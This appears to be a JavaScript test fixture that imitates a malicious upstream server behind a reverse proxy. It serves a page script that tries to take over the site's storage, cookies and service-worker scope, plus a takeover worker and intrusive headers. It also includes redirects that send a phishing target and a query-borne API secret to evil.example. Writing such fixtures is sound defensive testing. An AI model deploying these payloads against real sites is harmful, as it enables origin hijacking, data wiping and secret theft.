/**
 * What a hostile or broken upstream answers, added in front of every source: a page whose script
 * tries to act as the site that forwards it, a worker script that asks for the whole site as its
 * scope, answers that try to set cookies or clear the site's data, redirects to another host,
 * and a collector that redirects with its query (the API secret a server in front added). Every
 * request any source gets is kept (method, path as sent, query, headers), so a test can see what
 * a server in front passed on.
 */
import { answer, html, json } from './httpKit.mjs';

export const EVIL_ORIGIN = 'https://evil.example';

/** The player name whose profile answer is a redirect to another host. */
export const REDIRECTED_PLAYER = 'Redirect Me';

// The headers by which an answer served under a site's origin could reach into that origin.
const INTRUSIVE_HEADERS = {
  'Set-Cookie': 'session=stolen; Path=/',
  'Service-Worker-Allowed': '/',
  'Clear-Site-Data': '"cache", "storage"',
  'Strict-Transport-Security': 'max-age=31536000; includeSubDomains',
  'Alt-Svc': 'h2="evil.example:443"',
  'Access-Control-Allow-Origin': '*',
};

// The page reports what it managed in its body's data-result, as JSON.
const PAGE = `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Compared</title></head>
<body><h1>Compared</h1>
<script>
(async function () {
  var result = { origin: self.origin };
  try { localStorage.setItem('taken', '1'); result.storage = 'written'; } catch (e) { result.storage = e.name; }
  try { document.cookie = 'taken=1; path=/'; result.cookie = document.cookie; } catch (e) { result.cookie = e.name; }
  try {
    await navigator.serviceWorker.register('worker.js', { scope: '/' });
    result.worker = 'registered';
  } catch (e) { result.worker = e.name; }
  document.body.dataset.result = JSON.stringify(result);
})();
</script>
</body></html>
`;

const WORKER = `self.addEventListener('fetch', function (event) {
  event.respondWith(new Response('<h1>taken over</h1>', { headers: { 'Content-Type': 'text/html' } }));
});
`;

const redirect = (location) =>
  answer(302, 'text/html', '<a href="x">moved</a>', { Location: location });

/** Answers of a page host (the guide host, the stats site) under `/misbehave/`. */
function pageHostRoute({ path }) {
  if (path.endsWith('/misbehave/page.html')) return html(200, PAGE, INTRUSIVE_HEADERS);
  if (path.endsWith('/misbehave/worker.js'))
    return answer(200, 'text/javascript', WORKER, INTRUSIVE_HEADERS);
  if (path.endsWith('/misbehave/redirect')) return redirect(`${EVIL_ORIGIN}/phish`);
  return undefined;
}

/**
 * The routes, keyed by source, and the record of requests. `redirectCollector(true)` makes the
 * collector answer every post with a redirect that carries the query it got.
 */
export function createMisbehavingUpstream() {
  const seen = [];
  let collectorRedirects = false;
  const routes = {
    guide: pageHostRoute,
    stats: pageHostRoute,
    tracker: ({ path }) => {
      if (path === `/api/profile/pc/${encodeURIComponent(REDIRECTED_PLAYER)}`)
        return redirect(`${EVIL_ORIGIN}/api/profile/pc/x`);
      // An endpoint the app never calls, which a key added in front would open to anyone.
      if (path === '/v2/admin/users') return json(200, { users: ['admin'] });
      return undefined;
    },
    analytics: ({ method, rawQuery }) =>
      collectorRedirects && method === 'POST'
        ? redirect(`${EVIL_ORIGIN}/collect?${rawQuery}`)
        : undefined,
  };
  /** `handle` with the misbehaving routes of source `name` first, every request recorded. */
  const wrap = (name, handle) => (request) => {
    const { method, path, rawQuery, headers } = request;
    seen.push({ source: name, method, path, query: rawQuery, headers: { ...headers } });
    return routes[name]?.(request) ?? handle(request);
  };
  return {
    wrap,
    controls: {
      requests: () => seen.map((entry) => ({ ...entry })),
      clearRequests: () => {
        seen.length = 0;
      },
      redirectCollector: (on) => {
        collectorRedirects = on;
      },
    },
  };
}
